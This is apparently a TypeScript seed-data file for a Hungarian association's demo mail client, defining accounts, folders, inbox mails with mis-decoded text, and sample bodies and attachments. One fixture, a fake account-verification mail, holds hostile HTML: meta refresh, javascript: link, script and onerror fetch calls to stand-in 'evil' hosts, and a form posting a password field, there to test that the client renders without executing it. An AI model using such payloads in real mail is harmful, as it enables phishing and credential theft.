// Seeded mailboxes of the association for the demo member: two accounts, the
// usual folders, 40 mails in the office inbox (some unread, some whose
// Hungarian letters a sender's gateway mis-decoded), and a few elsewhere.

export interface SeedMailAccount {
  id: number;
  email: string;
  configured: boolean;
  can_read: boolean;
  can_send: boolean;
}

export interface SeedFolder {
  name: string;
  label: string;
}

export interface SeedMail {
  uid: number;
  from: string;
  from_email: string;
  subject: string;
  /** RFC 2822 or ISO 8601, as mail servers send either. */
  date: string;
  seen: boolean;
  answered: boolean;
  flagged: boolean;
  has_attachments: boolean;
  attachments_count: number;
}

export const SEED_ACCOUNTS: SeedMailAccount[] = [
  { id: 11, email: 'iroda@odavi.hu', configured: true, can_read: true, can_send: true },
  { id: 12, email: 'rendezvenyek@odavi.hu', configured: true, can_read: true, can_send: true },
];

export const SEED_FOLDERS: SeedFolder[] = [
  { name: 'INBOX', label: 'Beérkezett' },
  { name: 'INBOX.Sent Items', label: '' },
  { name: 'INBOX.Drafts', label: '' },
  { name: 'Kuka', label: '' },
  { name: '[Gmail]/Spam', label: '' },
  { name: 'Archívum', label: '' },
];

const SENDERS: Array<[string, string]> = [
  ['Kovács Anna', 'anna.kovacs@example.hu'],
  ['"Szabó Péter" <szabo.peter@example.hu>', 'szabo.peter@example.hu'],
  ['Dorvankaszegi Önkormányzat', 'hivatal@dorvankaszeg.example.hu'],
  ['', 'noreply@bank.example.hu'],
  ['Tóth Eszter', 'eszter.toth@example.hu'],
  ['Halmorai Sportkör', 'sportkor@example.hu'],
  ['Nagy Lőrinc', 'lorinc.nagy@example.hu'],
];

const SUBJECTS = [
  'Jövő heti önkéntes nap beosztása',
  'Számla – 2026/112 terembérlet',
  'Fotók a szüreti felvonulásról',
  'Kérdés a tagdíj befizetéséről',
  'Meghívó: adventi vásár szervezése',
  'Pályázati határidő emlékeztető',
  'Hírlevél – decemberi programok',
  'Re: Faültetés a Malom utcában',
  'Jegyzőkönyv a novemberi közgyűlésről',
  'Ajánlat: nyomdai munkák',
];

// As the mails arrived: UTF-8 read as Windows-1250 (Ă© for é, Ĺ‘ for ő) and one
// gateway's letter swaps (ß for ü, Û for ö).
const MISDECODED: Array<{ uid: number; from: string; from_email: string; subject: string }> = [
  { uid: 40, from: 'Kiss GyĹ‘zĹ‘', from_email: 'gyozo.kiss@example.hu', subject: 'KĂ¶szĂ¶nĂ¶m a segĂ­tsĂ©get a szĂĽreten!' },
  { uid: 37, from: 'Halmorai KĂ¶zĂ¶ssĂ©gi HĂˇz', from_email: 'haz@example.hu', subject: 'Ă‰rtesĂ­tĂ©s: vĂˇltozik a nyitvatartĂˇs' },
  { uid: 33, from: 'Bßcs Irén', from_email: 'iren@example.hu', subject: 'KÛzlemény a lomtalanításról' },
];

// The inbox mails whose bodies SEED_BODIES holds, with headers that fit them.
const RICH_HEADERS: Record<number, Partial<SeedMail>> = {
  39: { from: 'Tóth Eszter', from_email: 'eszter.toth@example.hu', subject: 'Őszi programok beszámolója', has_attachments: false, attachments_count: 0 },
  38: { from: 'Ügyfélszolgálat', from_email: 'security@account-check.example', subject: 'Fiókja hamarosan lejár – erősítse meg adatait', seen: false, has_attachments: false, attachments_count: 0 },
  36: { from: 'Kovács Anna', from_email: 'anna.kovacs@example.hu', subject: 'Jegyzőkönyv és helyszíni felvétel', has_attachments: true, attachments_count: 3 },
  35: { from: 'Halmorai Sportkör', from_email: 'sportkor@example.hu', subject: 'Hírlevél – a futónap eredményei', has_attachments: false, attachments_count: 0 },
  34: { from: 'Dorvankaszegi Önkormányzat', from_email: 'hivatal@dorvankaszeg.example.hu', subject: 'Pályázati határidő: jövő péntek', has_attachments: false, attachments_count: 0 },
};

const MONTHS = ['Jan', 'Feb', 'Mar', 'Apr', 'May', 'Jun', 'Jul', 'Aug', 'Sep', 'Oct', 'Nov', 'Dec'];
const DAYS = ['Sun', 'Mon', 'Tue', 'Wed', 'Thu', 'Fri', 'Sat'];

/** RFC 2822 in +0100, as a Hungarian mail server writes it. */
export function rfc2822(date: Date): string {
  const local = new Date(date.getTime() + 60 * 60_000);
  const two = (n: number) => String(n).padStart(2, '0');
  return `${DAYS[local.getUTCDay()]}, ${local.getUTCDate()} ${MONTHS[local.getUTCMonth()]} ${local.getUTCFullYear()} ${two(local.getUTCHours())}:${two(local.getUTCMinutes())}:${two(local.getUTCSeconds())} +0100`;
}

function mail(uid: number, now: number, hoursAgo: number, extra: Partial<SeedMail> = {}): SeedMail {
  const [from, fromEmail] = SENDERS[uid % SENDERS.length];
  const date = new Date(now - hoursAgo * 3_600_000);
  return {
    uid,
    from,
    from_email: fromEmail,
    subject: SUBJECTS[uid % SUBJECTS.length],
    date: uid % 2 === 0 ? rfc2822(date) : date.toISOString().replace(/\.\d{3}Z$/, 'Z'),
    seen: uid < 32 || uid % 3 === 0,
    answered: uid % 5 === 0,
    flagged: uid % 11 === 0,
    has_attachments: uid % 4 === 0,
    attachments_count: uid % 4 === 0 ? 1 : 0,
    ...extra,
  };
}

/** Mailboxes by "account|folder", newest first. */
export function seedMailboxes(now = Date.now()): Map<string, SeedMail[]> {
  const boxes = new Map<string, SeedMail[]>();
  const inbox: SeedMail[] = [];
  for (let uid = 40; uid >= 1; uid--) {
    const fix = MISDECODED.find((m) => m.uid === uid);
    inbox.push(mail(uid, now, (40 - uid) * 9 + 1, fix ? { ...fix, seen: false } : (RICH_HEADERS[uid] ?? {})));
  }
  boxes.set('11|INBOX', inbox);
  boxes.set('11|INBOX.Sent Items', [
    mail(6, now, 5, { from: 'ODAVI Iroda', from_email: 'iroda@odavi.hu', subject: 'Re: Terembérlet decemberre', seen: true }),
    mail(5, now, 30, { from: 'ODAVI Iroda', from_email: 'iroda@odavi.hu', subject: 'Beszámoló a közgyűlésről', seen: true }),
  ]);
  boxes.set('11|INBOX.Drafts', []);
  boxes.set('11|Kuka', [mail(3, now, 50, { subject: 'Régi hirdetés – törölhető', seen: true }), mail(2, now, 400, { subject: 'Nyereményjáték!!!', seen: true })]);
  boxes.set('11|[Gmail]/Spam', [mail(1, now, 12, { from: 'Lottó Nyeremény', from_email: 'win@spam.example', subject: 'Ön nyert!', seen: false })]);
  boxes.set('11|Archívum', [mail(9, now, 24 * 400, { subject: 'Alapító okirat másolata', seen: true })]);
  boxes.set('12|INBOX', [
    mail(4, now, 2, { from: 'Halmorai Sportkör', from_email: 'sportkor@example.hu', subject: 'Helyszínfoglalás a futónapra', seen: false }),
    mail(3, now, 26, { subject: 'Hangosítás ajánlat', seen: true }),
    mail(2, now, 50, { subject: 'Plakátok nyomdába', seen: true }),
  ]);
  return boxes;
}

/** An inbox of `count` mails, for measuring long lists. */
export function seedManyMails(count: number, now = Date.now()): SeedMail[] {
  const out: SeedMail[] = [];
  for (let uid = count; uid >= 1; uid--) out.push(mail(uid, now, (count - uid) * 0.5 + 1));
  return out;
}

export interface SeedAttachment {
  part: string;
  filename: string;
  mime: string;
  /** The served bytes; `size` bytes of filler when absent. */
  text?: string;
  /** The served bytes in base64, as a sent file arrived. */
  base64?: string;
  size: number;
}

export interface SeedMailBody {
  body_text?: string;
  body_html?: string;
  /** Only the member endpoint's copy: the app fetches it from `html_url`. */
  html_only_url?: boolean;
  body_blocks?: Array<Record<string, unknown>>;
  attachments?: SeedAttachment[];
  reply_to?: Array<{ name: string; email: string }>;
}

// A tiny PNG (one blue pixel), inline in the demo's HTML mail.
const PIXEL = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';

const TABLE_HTML = `<!doctype html><html><head><title>Beszámoló</title><style>h1{color:#08203f}</style></head><body>
<h1>Őszi programok beszámolója</h1>
<p>Kedves Tagok! Az alábbi táblázat összefoglalja az őszi programok részvételét.</p>
<p><img src="data:image/png;base64,${PIXEL}" width="120" height="60" alt="Kék sáv"> <img src="{{site}}/app/assets/images/odavi-logo.png" width="160" alt="ODAVI logó"></p>
<div class="odavi-email-data-scroll"><table class="odavi-email-data-table" border="1"><thead><tr><th>Program</th><th>Időpont</th><th>Résztvevők</th><th>Önkéntesek</th><th>Megjegyzés</th></tr></thead>
<tbody><tr><td>Szüreti felvonulás</td><td>szeptember 21.</td><td>180</td><td>24</td><td>Esős idő ellenére is jó hangulat</td></tr>
<tr><td>Faültetés</td><td>október 12.</td><td>45</td><td>45</td><td>32 fa került a Malom utcába</td></tr>
<tr><td>Adventi vásár</td><td>december 7.</td><td>320</td><td>30</td><td>Előkészítés folyamatban</td></tr></tbody></table></div>
<p>Üdvözlettel:<br>Tóth Eszter</p></body></html>`;

// Outside HTML as it arrives: the app must show it without running any of it.
const HOSTILE_HTML = `<html><head><meta http-equiv="refresh" content="0;url=https://evil.odavi.test/refresh"><base href="https://evil.odavi.test/"></head><body>
<p>Kedves Felhasználó! Kérjük, <a href="javascript:fetch('https://odavi.test/evil/js-link')">erősítse meg</a> az adatait.</p>
<script>fetch('https://odavi.test/evil/script')</script>
<img src="x" onerror="fetch('https://odavi.test/evil/onerror')">
<form action="https://odavi.test/evil/form" method="post"><input name="jelszo" value="titok"><button type="submit">Küldés</button></form>
<p><a href="https://example.org/adatvedelem">Adatvédelmi tájékoztató</a> · <a href="#sec">Ugrás a részletekhez</a></p>
<div style="height:1600px">&nbsp;</div>
<h2 id="sec">Részletek</h2><p>A levél vége.</p></body></html>`;

/** What the demo inbox's richer mails hold, by uid. */
export const SEED_BODIES: Record<number, SeedMailBody> = {
  39: { body_html: TABLE_HTML },
  38: { body_html: HOSTILE_HTML },
  36: {
    body_text: 'Szia!\n\nCsatolom a jegyzőkönyvet és a helyszínről készült felvételt.\n\nÜdv:\nAnna',
    attachments: [
      { part: '2', filename: 'a/b:c?.pdf', mime: 'application/pdf', text: '%PDF-1.4\n% ODAVI jegyzőkönyv\n%%EOF\n', size: 0 },
      { part: '3', filename: 'helyszin-felvetel.mp4', mime: 'video/mp4', size: 12_582_913 },
      { part: '4', filename: 'terkep.png', mime: 'image/png', text: PIXEL, size: 0 },
    ],
  },
  35: { html_only_url: true, body_html: '<p>Ez a levél csak a <b>szerver másolatából</b> jelenik meg.</p>' },
  34: {
    body_blocks: [
      { type: 'text', text: 'A pályázat beadási határideje jövő péntek.' },
      { type: 'button', label: 'Pályázati felület', url: 'https://example.org/palyazat' },
      { type: 'image', src: `data:image/png;base64,${PIXEL}`, width: 40 },
    ],
  },
};

// A mis-decoded mail is mis-decoded throughout: its body too, not only its headers.
const asWindows1250 = (text: string) => new TextDecoder('windows-1250').decode(new TextEncoder().encode(text));
SEED_BODIES[40] = {
  body_text: asWindows1250('Kedves ODAVI Iroda!\n\nKöszönöm a segítséget a szüreten! Csatolok egy képet a felvonulásról. Jövőre is szívesen jövünk, és hozzuk a szomszédokat is.\n\nÜdvözlettel:\nKiss Győző'),
  attachments: [{ part: '2', filename: 'szureti-felvonulas.png', mime: 'image/png', text: PIXEL, size: 0 }],
};
SEED_BODIES[37] = {
  body_text: asWindows1250('Tisztelt Egyesület!\n\nÉrtesítjük, hogy januártól a közösségi ház hétfőn zárva tart, kedden és csütörtökön 20 óráig várjuk a látogatókat.\n\nHalmorai Közösségi Ház'),
};

export function attachmentBytes(attachment: SeedAttachment): Buffer {
  if (attachment.base64 !== undefined) return Buffer.from(attachment.base64, 'base64');
  if (attachment.text !== undefined) return attachment.mime.startsWith('image/') ? Buffer.from(attachment.text, 'base64') : Buffer.from(attachment.text, 'utf8');
  return Buffer.alloc(attachment.size, 7);
}
